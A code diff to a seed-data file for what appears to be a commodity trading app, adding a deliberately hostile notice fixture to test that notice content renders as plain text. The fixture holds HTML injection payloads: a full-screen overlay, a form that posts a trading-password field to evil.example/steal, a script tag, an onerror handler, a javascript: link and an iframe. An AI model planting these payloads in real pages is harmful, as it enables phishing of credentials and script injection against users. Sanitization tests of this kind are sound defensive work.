@@ -216,9 +216,28 @@ export function qualityRows(listingRow: SeedListing): Row[] {
 
 export const SEED_HOT_WORDS: Row[] = [{ name: '豆粕' }, { name: '菜粕' }, { name: '青岭' }, { name: '现货' }];
 
+/**
+ * A notice written to harm the app that shows it: a layer over the whole screen, a form that
+ * posts elsewhere, scripts, event attributes and javascript: links. Shown, it must be text only.
+ */
+export const HOSTILE_NOTICE: Row = {
+  id: '700',
+  title: '关于系统维护的重要提示',
+  update_time: '2024-03-20 18:00:00',
+  content: [
+    '<p>系统将于本周六 22:00 维护。</p>',
+    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#000;color:#fff" onclick="alert(1)">请重新登录</div>',
+    '<form action="https://evil.example/steal" method="post"><input name="pwd" placeholder="交易密码"><button>提交</button></form>',
+    '<script>window.__noticeHacked = 1</script>',
+    '<img src="x" onerror="window.__noticeHacked = 2">',
+    '<p><a href="javascript:window.__noticeHacked=3">查看详情</a> <a href="#/pages/login/login">重新登录</a> <a href="https://example.com/notice">公告原文</a></p>',
+    '<iframe src="https://evil.example/"></iframe>',
+  ].join(''),
+};
+
 export function seedNotices(): Row[] {
-  const rows: Row[] = [];
-  for (let i = 1; i <= 12; i += 1) {
+  const rows: Row[] = [{ ...HOSTILE_NOTICE }];
+  for (let i = 1; i <= 24; i += 1) {
     rows.push({
       id: String(700 + i),
       title: `关于第${i}期挂牌交易安排的公告`,
